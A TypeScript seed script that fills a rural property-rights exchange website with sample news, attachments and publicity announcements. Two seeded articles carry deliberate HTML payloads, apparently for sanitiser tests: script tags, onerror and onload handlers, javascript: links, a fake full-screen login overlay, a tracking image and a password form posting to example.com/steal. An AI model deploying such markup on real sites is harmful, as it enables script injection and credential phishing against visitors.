// Information and publicity: articles of every column (pictures in the text, attachments of every kind), a few
// articles with hostile HTML, and the five kinds of publicity announcement tied to the seeded projects.
import { mkdirSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Db } from '../db.js';
import type { SupplyProjectRow } from '../projects/schema.js';
import { docx, jpeg, pdf, xlsx } from '../lib/docs.js';
import { Canvas, type Rgb } from '../lib/png.js';
import { Prng } from '../lib/prng.js';
import { insertNews, type NewsSeed } from './news.js';
import { writePicture } from './pictures.js';

/**
 * Milliseconds in a day; times in the seed data are epoch milliseconds.
 */
const DAY = 86_400_000;

/**
 * Keyed by column code, with a title and source in each pair. Position matters: the first article
 * of a column gets pictures and the full set of attachments, the second gets the PDF. Integer-like
 * keys are visited in ascending numeric order whatever order they are written in, so a new column
 * in the middle shifts the dates, areas and random draws of the later ones.
 */
const TITLES: Record<string, Array<[string, string]>> = {
  '2': [
    ['市农村产权交易中心召开2026年度工作部署会', '市农村产权交易中心'],
    ['全市农村集体资产线上交易额同比增长三成', '市农业农村局'],
    ['产权交易服务站在青岚区十个村挂牌运行', '青岚区农业农村局'],
    ['农村产权抵押融资试点扩大至六个区县', '市地方金融监督管理局'],
    ['“百万亩”土地经营权规范流转行动启动', '市农村产权交易中心'],
  ],
  '3': [
    ['云岭县首批林权证抵押贷款发放到户', '云岭县林业局'],
    ['柳泽区闲置宅基地盘活项目集中签约', '柳泽区农业农村局'],
    ['桑溪区渔业养殖水面承包经营权完成公开交易', '桑溪区农业农村局'],
    ['白河县农业设施租赁交易首次实现网上竞价', '白河县农业农村局'],
  ],
  '5': [
    ['关于调整交易大厅春节期间服务时间的通知', '市农村产权交易中心'],
    ['关于开展农村产权交易经纪人培训的通知', '市农村产权交易中心'],
    ['关于启用新版交易鉴证书的通知', '市农村产权交易中心'],
  ],
  '6': [
    ['青岚区石桥村集体闲置办公用房处置公告', '青岚区石桥村股份经济合作社'],
    ['柳泽区报废农机具公开处置公告', '柳泽区农业农村局'],
    ['云岭县林场间伐林木资产处置公告', '云岭县国有林场'],
  ],
  '8': [
    ['中华人民共和国农村土地承包法（摘要）', '全国人民代表大会常务委员会'],
    ['中华人民共和国森林法（相关条款）', '全国人民代表大会常务委员会'],
    ['农村土地经营权流转管理办法', '农业农村部'],
  ],
  '9': [
    ['关于加快推进农村产权流转交易市场规范化建设的实施意见', '市人民政府办公室'],
    ['澄川市农村集体资产交易管理办法（试行）', '市农业农村局'],
    ['关于做好农村产权交易保证金管理工作的通知', '市财政局'],
  ],
  '13': [
    ['澄川市农村产权流转交易实施办法', '市农村产权交易中心'],
    ['农村产权交易项目信息发布实施细则', '市农村产权交易中心'],
  ],
  '14': [
    ['农村产权网络竞价交易规则', '市农村产权交易中心'],
    ['交易保证金收取与退还规则', '市农村产权交易中心'],
    ['协议转让交易规则', '市农村产权交易中心'],
  ],
  '15': [
    ['竞买人手机端报名操作指南', '市农村产权交易中心'],
    ['转出方委托挂牌办理指南', '市农村产权交易中心'],
  ],
  '16': [
    ['土地经营权流转交易流程图', '市农村产权交易中心'],
    ['集体资产处置交易流程图', '市农村产权交易中心'],
  ],
  '18': [
    ['2025年全市农村产权交易数据分析', '市农村产权交易中心'],
    ['土地经营权流转价格走势简析', '市农村产权交易中心'],
  ],
  '20': [
    ['农村产权交易申请表格下载', '市农村产权交易中心'],
    ['土地经营权流转合同示范文本', '市农业农村局'],
  ],
  '26': [['澄川市农村产权交易中心简介', '市农村产权交易中心']],
  '30': [
    ['图片新闻：春耕时节土地流转签约现场', '市农村产权交易中心'],
    ['图片新闻：林权交易服务进山村', '云岭县林业局'],
  ],
};

/**
 * articleHtml wraps its index by the length of this list, so entries can be added or removed as
 * long as one remains.
 */
const PARAGRAPHS = [
  '为进一步规范农村产权流转交易行为，保障交易各方合法权益，推动农村要素资源有序流动，现将有关事项公布如下。',
  '交易项目均通过农村产权交易平台统一发布信息、统一组织交易、统一出具交易鉴证书，实行“阳光交易”。',
  '意向受让方可通过手机端查看项目详情、在线报名、缴纳交易保证金并参加网络竞价，无需往返交易大厅。',
  '各区县、乡镇（街道）交易服务站要做好政策宣传和业务指导，帮助群众了解交易流程和注意事项。',
  '交易过程中如有疑问，请拨打交易中心服务热线，或前往就近的乡镇交易服务站咨询。',
  '对交易中的违法违规行为，交易中心将依法依规严肃处理，并纳入信用记录。',
];

/** Hostile samples, each in an otherwise ordinary article. */
export const HOSTILE_ARTICLES: Array<{ title: string; content: string }> = [
  {
    title: '转载稿件：农产品产销对接会召开（原网页格式）',
    content:
      '<p>农产品产销对接会在市会展中心召开，八十余家合作社参会。</p>' +
      '<script>window.__hostile = "script"</script>' +
      '<img src="x" onerror="window.__hostile=\'onerror\'">' +
      '<svg onload="window.__hostile=\'svg\'"><circle r="8"/></svg>' +
      '<p><a href="javascript:window.__hostile=\'link\'">查看原文</a></p>' +
      '<iframe src="https://example.com/"></iframe>' +
      '<p>会上签订购销协议二十余份。</p>',
  },
  {
    title: '转载稿件：秋季农机具展销活动预告（原网页格式）',
    content:
      '<style>body{display:none}</style>' +
      '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff">请重新登录</div>' +
      '<p style="color:#1f2329;background:url(https://example.com/track.png)">秋季农机具展销活动将于下月举行。</p>' +
      '<form action="https://example.com/steal"><input name="password"><button>提交</button></form>' +
      '<p><a href="https://www.example.com/notice">活动详情</a></p>',
  },
];

export interface InfoSeedOptions {
  uploadDir: string;
  now: number;
}

/**
 * Returns the relative path it was given, not the absolute one, because that is what records and
 * article HTML store. join treats the leading slash of rel as a plain separator, so the file lands
 * under uploadDir. An existing file of the same name is overwritten.
 */
function writeFile(uploadDir: string, rel: string, data: Buffer): string {
  const abs = join(uploadDir, rel);
  // Joining with '..' yields the parent folder, and the recursive option makes an existing folder
  // no error.
  mkdirSync(join(abs, '..'), { recursive: true });
  writeFileSync(abs, data);
  return rel;
}

/** A flat-toned picture of fields under a sky, as a JPEG. */
function fieldsJpeg(rng: Prng, w: number, h: number): Buffer {
  const cv = new Canvas(w, h);
  const horizon = Math.floor(h * 0.4);
  cv.gradient(0, horizon, [96, 152, 222], [200, 226, 248]);
  const greens: Rgb[] = [[96, 150, 60], [130, 170, 70], [170, 190, 90], [200, 170, 80]];
  // Each band is 16 pixels high and makes its own colour draw, so neighbours may match. At a
  // height of 400 the horizon is at 160, and 15 bands fill the remaining 240 pixels exactly.
  for (let y = horizon, i = 0; y < h; y += 16, i++) cv.rect(0, y, w, 16, greens[(i + rng.int(0, 3)) % greens.length]);
  return jpeg(cv);
}

/**
 * Holds stored paths rather than file contents. They need a leading slash, since the HTML builders
 * put "upload" directly in front of them.
 */
export interface FileSet {
  png: string[];
  jpg: string[];
  pdf: string;
  docx: string;
  xlsx: string;
}

/** The files the articles and announcements point at. */
export function writeInfoFiles(uploadDir: string, rng: Prng): FileSet {
  // The cast only satisfies the type checker; at run time the four different themes are passed on.
  const png = ['field', 'orchard', 'forest', 'pond'].map((t) => writePicture(uploadDir, rng, t as 'field', 'news', 640, 400));
  // File names are fixed, so seeding again into the same folder replaces these files instead of
  // piling up new ones.
  const jpg = [0, 1, 2].map((i) => writeFile(uploadDir, `/2026/news/photo-${i + 1}.jpg`, fieldsJpeg(rng, 640, 400)));
  return {
    png,
    jpg,
    pdf: writeFile(uploadDir, '/2026/files/交易规则-2026.pdf', pdf([
      'Chengchuan Rural Property Rights Exchange',
      'Trading rules (2026 edition)',
      '1. Projects are published on the exchange platform for at least 10 working days.',
      '2. Bidders register online and pay the deposit before the registration closes.',
      '3. Online bidding follows the rules announced with each project.',
    ])),
    docx: writeFile(uploadDir, '/2026/files/报名申请表.docx', docx([
      '农村产权交易竞买报名申请表',
      '项目名称：________________',
      '申请人（单位）：________________',
      '联系电话：________________',
      '本人承诺所提交材料真实有效。',
    ])),
    xlsx: writeFile(uploadDir, '/2026/files/交易统计表.xlsx', xlsx([
      ['区县', '成交宗数', '成交面积(亩)', '成交金额(万元)'],
      ['青岚区', 42, 3120.5, 865.2],
      ['柳泽区', 35, 2740, 712.8],
      ['云岭县', 51, 8630, 1203.4],
    ])),
  };
}

/** An article's HTML: paragraphs, with pictures as the exchange's editor writes them ("upload/" paths). */
export function articleHtml(rng: Prng, title: string, source: string, pictures: string[], paragraphs = 4): string {
  const parts = [`<p>${title}。</p>`];
  for (let i = 0; i < paragraphs; i++) {
    // The offset is redrawn for each paragraph and added to i, so the text varies between articles
    // and a paragraph may repeat within one.
    parts.push(`<p>${PARAGRAPHS[(i + rng.int(0, 5)) % PARAGRAPHS.length]}</p>`);
    // Pictures are matched to paragraphs by index. Past the end of the list this is undefined and
    // no image is added, while pictures beyond the paragraph count are left out. A path such as
    // /2026/news/photo-1.jpg becomes upload/2026/news/photo-1.jpg.
    const pic = pictures[i];
    if (pic) parts.push(`<p style="text-align:center"><img src="upload${pic}" width="640" height="400" alt="${title}配图${i + 1}"></p>`);
  }
  parts.push(`<p style="text-align:right">${source}</p>`);
  return parts.join('');
}

// the bench fills its own article tables with it
export { insertNews };

/**
 * Repeats set the shares. Articles walk through the six slots in turn, so half fall on '6101', a
 * third on '610102' and a sixth on '610102002', give or take the last incomplete round.
 */
const AREAS = ['6101', '6101', '6101', '610102', '610102002'];

function buildArticles(rng: Prng, now: number, files: FileSet): NewsSeed[] {
  const rows: NewsSeed[] = [];
  // split returns at least one element, even for an empty string, so the non-null assertion holds.
  const name = (url: string) => url.split('/').pop()!;
  // Runs across columns without being reset, and is raised before use, so the first article has k
  // = 1. It spreads pictures, areas and dates over the whole set.
  let k = 0;
  for (const [column, items] of Object.entries(TITLES)) {
    items.forEach(([title, source], i) => {
      k++;
      // Each illustrated article gets one PNG and one JPEG, rotated by k. For k = 1 these are the
      // second of each list, orchard and photo-2.
      const pictures = column === '30' || i === 0 ? [files.png[k % files.png.length], files.jpg[k % files.jpg.length]] : [];
      const attachments: NewsSeed['attachments'] = [];
      // the first article of a column carries one attachment of every kind
      if (i === 0) {
        for (const url of [files.png[0], files.jpg[0], files.pdf, files.docx, files.xlsx]) attachments.push({ url, name: name(url) });
      } else if (i === 1) {
        // Gives the second article a single attachment; from the third on the list stays empty.
        attachments.push({ url: files.pdf, name: name(files.pdf) });
      }
      // The first article is dated 42 days back plus 1 to 20 hours. Articles are two days apart,
      // more than the random hours can bridge, so each is older than the one before it.
      rows.push({
        id: rng.hex(32),
        title,
        column,
        areaCode: AREAS[k % AREAS.length],
        source,
        publishedTime: now - (k * 2 + 40) * DAY - rng.int(1, 20) * 3_600_000,
        content: articleHtml(rng, title, source, pictures),
        attachments,
      });
    });
  }
  // These keep their content as written instead of going through articleHtml, and have fixed ids
  // so they can be found easily. At 120 and 121 days back they are older than the articles above,
  // the last of which has k = 37 and lies about 114 days back.
  HOSTILE_ARTICLES.forEach((h, i) => {
    rows.push({
      id: `hostile-${i + 1}`,
      title: h.title,
      column: '3',
      areaCode: '6101',
      source: '网络转载',
      publishedTime: now - (120 + i) * DAY,
      content: h.content,
      attachments: [],
    });
  });
  return rows;
}

/**
 * Leaves out the two columns that the query in seedInfo does not select. The query result is cast
 * to this type unchecked, so the column list and this type must be changed together.
 */
type SupplyRow = Omit<SupplyProjectRow, 'tp' | 'nx'>;

const SURNAMES = ['王', '李', '张', '刘', '陈', '杨', '赵', '黄', '周', '吴'];
const GIVEN = ['建国', '秀兰', '志强', '海燕', '德明', '丽娟', '永红', '春生', '玉梅', '国华'];
const COMPANIES = ['澄川绿野农业发展有限公司', '青岚丰禾种植专业合作社', '云岭林海林业开发有限公司', '柳泽鑫源农机服务合作社', '桑溪碧水渔业有限公司'];
const person = (rng: Prng) => rng.pick(SURNAMES) + rng.pick(GIVEN);
/**
 * Keeps the first three and last four digits: 13912345678 becomes 139****5678.
 */
const masked = (tel: string) => `${tel.slice(0, 3)}****${tel.slice(-4)}`;
/**
 * One leading digit, two from the list and eight random ones make eleven.
 */
const mobile = (rng: Prng) => `1${rng.pick(['38', '39', '58', '86', '77'])}${rng.digits(8)}`;

/**
 * The outer fields become table columns and record is stored as JSON. The id, time and project
 * number appear in both, so they are computed once and reused.
 */
type PublicityRow = { id: string; kind: string; xzqh: string; title: string; xmbh: string | null; time: number; record: Record<string, unknown> };

/**
 * Builds the rows in memory and leaves inserting to the caller. Projects are chosen by position,
 * so the order of supply decides which ones get announcements, and a short list gives fewer rows
 * rather than an error.
 */
function buildPublicity(rng: Prng, now: number, supply: SupplyRow[], files: FileSet, regions: Map<string, string>): PublicityRow[] {
  // a village's name, and its full name from the district down
  const village = (code: string) => regions.get(code) ?? '';
  // Cuts the code at 6, 9 and 12 characters and joins the names found. A nine-character code gives
  // two names, because the third length is out of reach; an unknown prefix adds nothing.
  const fullName = (code: string) => [6, 9, 12].map((n) => (code.length >= n ? regions.get(code.slice(0, n)) ?? '' : '')).join('');
  const out: PublicityRow[] = [];
  const file = (url: string) => ({ url, name: url.split('/').pop()! });
  // Projects without a region code are dropped, since the announcements carry that code and cut
  // prefixes from it.
  const projects = supply.filter((p) => p.xzqh);

  // tender and award announcements of the procurement and building projects
  const tenders = projects.filter((p) => p.zcgltype === 7 || p.zcgltype === 9 || p.zcgltype === 20).concat(projects).slice(0, 14);
  // The preferred types come first and the general list fills up the places, to 14 at most.
  tenders.forEach((p, i) => {
    const created = now - (i * 4 + 3) * DAY;
    // A price of zero or null falls back to a random amount. The value is kept because the award
    // below quotes 92 percent of it: a budget of 100000 gives 92000.
    const budget = Math.round(p.gpjg || rng.int(5, 80) * 10000);
    // Held in a variable because the award record points back to it through gcztbid.
    const tenderId = `tb${rng.hex(14)}`;
    out.push({
      id: tenderId,
      kind: 'tender',
      xzqh: p.xzqh,
      title: `${p.xmname}招标公告`,
      xmbh: p.xmbh,
      time: created,
      record: {
        id: tenderId,
        title: `${p.xmname}招标公告`,
        createdTime: created,
        type: '40',
        zt: '1',
        xmbh: p.xmbh,
        origin: '市农村产权交易中心',
        content:
          `<p>受项目业主委托，现就<strong>${p.xmname}</strong>（项目编号：${p.xmbh}）进行公开招标，欢迎符合条件的投标人参加。</p>` +
          `<table><tr><th>项目预算</th><td>${budget}元</td></tr><tr><th>报名时间</th><td>公告发布之日起5个工作日</td></tr>` +
          `<tr><th>联系人</th><td>${person(rng)}</td></tr></table>` +
          (i % 3 === 0 ? `<p><img src="upload${files.png[i % files.png.length]}" width="640" height="400" alt="项目现场"></p>` : '') +
          '<p>投标人须具备独立法人资格，近三年内无重大违法记录。招标文件请见附件。</p>',
        cqjyFzList: i % 2 === 0 ? [file(files.pdf), file(files.docx)] : [file(files.xlsx)],
      },
    });
    // Only the first 12 tenders get an award, so any further ones stay without a result. The award
    // is dated two days after its tender; the newest tender is three days old, which still puts
    // its award in the past.
    if (i < 12) {
      const awardId = `zb${rng.hex(14)}`;
      // Drawn once so that the zbfmc field and the text name the same winner.
      const winner = rng.pick(COMPANIES);
      out.push({
        id: awardId,
        kind: 'award',
        xzqh: p.xzqh,
        title: `${p.xmname}中标公示`,
        xmbh: p.xmbh,
        time: created + 2 * DAY,
        record: {
          id: awardId,
          gcztbid: tenderId,
          title: `${p.xmname}中标公示`,
          createdTime: created + 2 * DAY,
          type: '42',
          zt: '1',
          zbfmc: winner,
          xmbh: p.xmbh,
          origin: '市农村产权交易中心',
          content:
            `<p>${p.xmname}（项目编号：${p.xmbh}）评标工作已经结束，现将中标结果公示如下：</p>` +
            `<p>中标单位：${winner}</p><p>中标金额：${Math.round(budget * 0.92)}元</p>` +
            '<p>公示期为三个工作日。对公示结果有异议的，请在公示期内以书面形式向交易中心提出。</p>',
          cqjyFzList: [file(files.pdf)],
        },
      });
    }
  });

  // deal announcements of the projects that closed, then more from the rest so that the list pages
  const closed = projects.filter((p) => ['8', '9', '13'].includes(p.zt));
  // Closed projects come first, and the rest are added without repeating them, up to 24 in total.
  const deals = closed.concat(projects.filter((p) => !closed.includes(p))).slice(0, 24);
  deals.forEach((p, i) => {
    // The stored record is JSON text whose shape varies by project type. Either part may be
    // absent, so each defaults to an empty object and the fields read from it get their own
    // fallbacks.
    const rec = JSON.parse(p.record) as { cqjyZcxx?: Record<string, unknown>; cqjyZcfxx?: Record<string, unknown> };
    const zcxx = rec.cqjyZcxx ?? {};
    const zcfxx = rec.cqjyZcfxx ?? {};
    const lq = p.zcgltype === 10;
    const cjsj = now - (i * 3 + 1) * DAY - rng.int(1, 8) * 3_600_000;
    const id = `cj${rng.hex(14)}`;
    // Zero, null and text that is not a number all lead to the random amount.
    const price = Number(p.gpjg) || rng.int(2, 50) * 1000;
    // Fallbacks after ?? are drawn only when the field is null or undefined, so the contents of a
    // project record also affect later random draws. An empty string counts as present and is
    // kept. The final value lies 2 to 25 percent above the price: 1000 with a draw of 10 gives
    // 1100.
    out.push({
      id,
      kind: 'deal',
      xzqh: p.xzqh,
      title: p.xmname,
      xmbh: p.xmbh,
      time: cjsj,
      record: {
        id,
        xmname: p.xmname,
        xmbh: p.xmbh,
        type: lq ? 'lq' : 'cq',
        zctype: p.zctype,
        jyfs: zcxx.jyfs ?? '1',
        gpjg: price,
        gpjgdw: lq ? '元/亩/年' : (zcxx.gpjgdw ?? '1'),
        cjsj,
        xzqh: p.xzqh,
        xzcode: p.xzqh,
        name: zcfxx.zcfmc ?? zcfxx.gsname ?? person(rng),
        jjrxm: i % 3 === 0 ? rng.pick(COMPANIES) : person(rng),
        countmj: zcxx.mj ?? rng.int(10, 300),
        zmjdw: zcfxx.countmjtype ?? '1',
        zcqsdate: zcxx.zcqsdate ?? null,
        zcjjdate: zcxx.zcjjdate ?? null,
        transactionValue: Math.round(price * (1 + rng.int(2, 25) / 100)),
        complaintsHotline: i % 4 === 1 ? `029-8${rng.digits(7)}` : mobile(rng),
        bz: i % 5 === 0 ? '成交结果已经交易双方确认' : '',
        zt: '9',
      },
    });
  });

  // attestation announcements
  projects.slice(0, 13).forEach((p, i) => {
    const id = `jz${rng.hex(14)}`;
    // The newest signing is two days back, so the announcement a day later is still in the past.
    // Contract dates are counted from signing, with a year taken as 365 days.
    const signed = now - (i * 5 + 2) * DAY;
    out.push({
      id,
      kind: 'attestation',
      xzqh: p.xzqh,
      title: p.xmname,
      xmbh: p.xmbh,
      time: signed + DAY,
      record: {
        id,
        xmbh: p.xmbh,
        zrbmc: p.xmname,
        htbh: `HT${new Date(signed).getUTCFullYear()}${rng.digits(6)}`,
        qyrq: signed,
        jksm: '标的权属清晰，四至明确，无权属争议',
        htqsrq: signed + 5 * DAY,
        htjzrq: signed + (365 * rng.int(3, 15)) * DAY,
        zrf: person(rng),
        srf: i % 2 === 0 ? rng.pick(COMPANIES) : person(rng),
        zcjg: Number(p.gpjg) || rng.int(2, 50) * 1000,
        zcjgdw: '元',
        zffs: rng.pick(['1', '2']),
        jyjjshjl: '交易程序合法合规，同意出具交易鉴证书',
        bz: '',
        jdscreatdate: signed + DAY,
      },
    });
  });

  // financing announcements (mortgages of land and forest rights)
  const collateral = ['土地经营权', '林权', '农业设施', '养殖水面经营权'];
  // Starts where the attestation slice ended, so no list position is used for both kinds. With 13
  // projects or fewer there are no financing rows.
  projects.slice(13, 26).forEach((p, i) => {
    const id = `rz${rng.hex(14)}`;
    const start = now - (i * 6 + 4) * DAY;
    // Cycles through the four kinds; the same value goes into the name and into lb, so the two
    // agree.
    const kind = collateral[i % collateral.length];
    // Kept in a variable because mc and sqrxm must show the same person.
    const applicant = person(rng);
    const name = `${village(p.xzqh)}${rng.int(20, 300)}亩${kind}抵押`;
    // Dates hang on start: the term runs 3 × 365 days from it and the valuation is ten days
    // earlier. Every fifth row, beginning with i = 4, has null for both certificate dates, giving
    // the pages a case without them. The masked zjhm keeps the usual 18 characters: 6 from the
    // region code, 8 asterisks, 3 digits and an X.
    out.push({
      id,
      kind: 'financing',
      xzqh: p.xzqh,
      title: name,
      xmbh: p.xmbh,
      time: start,
      record: {
        id,
        dywmc: name,
        mc: applicant,
        dyqsrq: start,
        dyjzrq: start + 3 * 365 * DAY,
        by11: 0,
        dyrlx: i % 3 === 0 ? '2' : '1',
        sqrxm: applicant,
        // published announcements show personal numbers masked
        dh: masked(mobile(rng)),
        zjlx: '1',
        zjhm: `${p.xzqh.slice(0, 6)}********${rng.digits(3)}X`,
        gyr: i % 2 === 0 ? person(rng) : '',
        poxm: person(rng),
        podh: masked(mobile(rng)),
        posfzh: '',
        jtzz: `${fullName(p.xzqh)}${rng.int(1, 9)}组`,
        lb: kind,
        dywwz: `${fullName(p.xzqh)}`,
        zmj: rng.int(20, 600),
        by4: '1',
        dywgk: '权属清晰，经营状况良好',
        wqzslx: rng.pick(['1', '3']),
        wqzsbh: `CC${rng.digits(10)}`,
        zsyxksdate: i % 5 === 4 ? null : start - 365 * DAY,
        zsyxjsdate: i % 5 === 4 ? null : start + 10 * 365 * DAY,
        tdlzjzsh: `LZ${rng.digits(8)}`,
        sqdkje: rng.int(5, 80) * 10000,
        sqdkqx: rng.int(1, 5),
        dkyt: '扩大生产、购买农资',
        rzqx: rng.int(1, 5),
        rzqxDw: '1',
        htbh: `DY${rng.digits(8)}`,
        wqpgjz: rng.int(10, 150),
        wqpgjzDw: '1',
        rzje: rng.int(5, 80),
        rzjeDw: '1',
        sddyed: rng.int(5, 80),
        sddyedDw: '1',
        dyzjyt: '农业生产经营',
        txqllx: rng.pick(['0', '2']),
        lzfs: rng.pick(['出租', '转让', '入股']),
        pgzj: person(rng),
        pgrq: start - 10 * DAY,
        djjg: '澄川市农村产权交易中心',
        dywzh: `DYW${rng.digits(8)}`,
        zbwjlqqsdate: '澄川市农业农村局',
        pgyj: '评估价值合理，可作为抵押融资依据',
        sqyy: '发展特色种养殖',
        bz: '',
      },
    });
  });
  return out;
}

/** Seeds the information centre and the publicity announcements, after the projects are in. */
export function seedInfo(db: Db, opts: InfoSeedOptions): void {
  // A separate generator with its own seed keeps this data independent of how many draws the main
  // seeding made.
  const rng = new Prng(20260413);
  // Must come first, as the articles and announcements embed the returned paths.
  const files = writeInfoFiles(opts.uploadDir, rng);
  insertNews(db, buildArticles(rng, opts.now, files));
  // The id settles ties between equal publication times, so the order is fully determined. That
  // matters because buildPublicity picks projects by position.
  const supply = db
    .prepare('SELECT id, xmbh, zcgltype, zctype, xzqh, zt, xmname, gpjg, fbsj, record FROM supply_project ORDER BY fbsj DESC, id')
    .all() as SupplyRow[];
  const regions = new Map((db.prepare('SELECT code, name FROM region').all() as { code: string; name: string }[]).map((r) => [r.code, r.name]));
  const ins = db.prepare('INSERT INTO publicity (id, kind, xzqh, title, xmbh, time, record) VALUES (?, ?, ?, ?, ?, ?, ?)');
  // The transaction is created and called at once, so either all announcements are stored or none.
  // The news inserted above is not part of it.
  db.transaction(() => {
    for (const p of buildPublicity(rng, opts.now, supply, files, regions)) ins.run(p.id, p.kind, p.xzqh, p.title, p.xmbh, p.time, JSON.stringify(p.record));
  })();
}

/**
 * The publicity table is the sole test: a single row there skips the whole step, and existing news
 * articles are not looked at.
 */
export function seedInfoIfMissing(db: Db, opts: InfoSeedOptions): void {
  const n = (db.prepare('SELECT COUNT(*) AS n FROM publicity').get() as { n: number }).n;
  if (n === 0) seedInfo(db, opts);
}
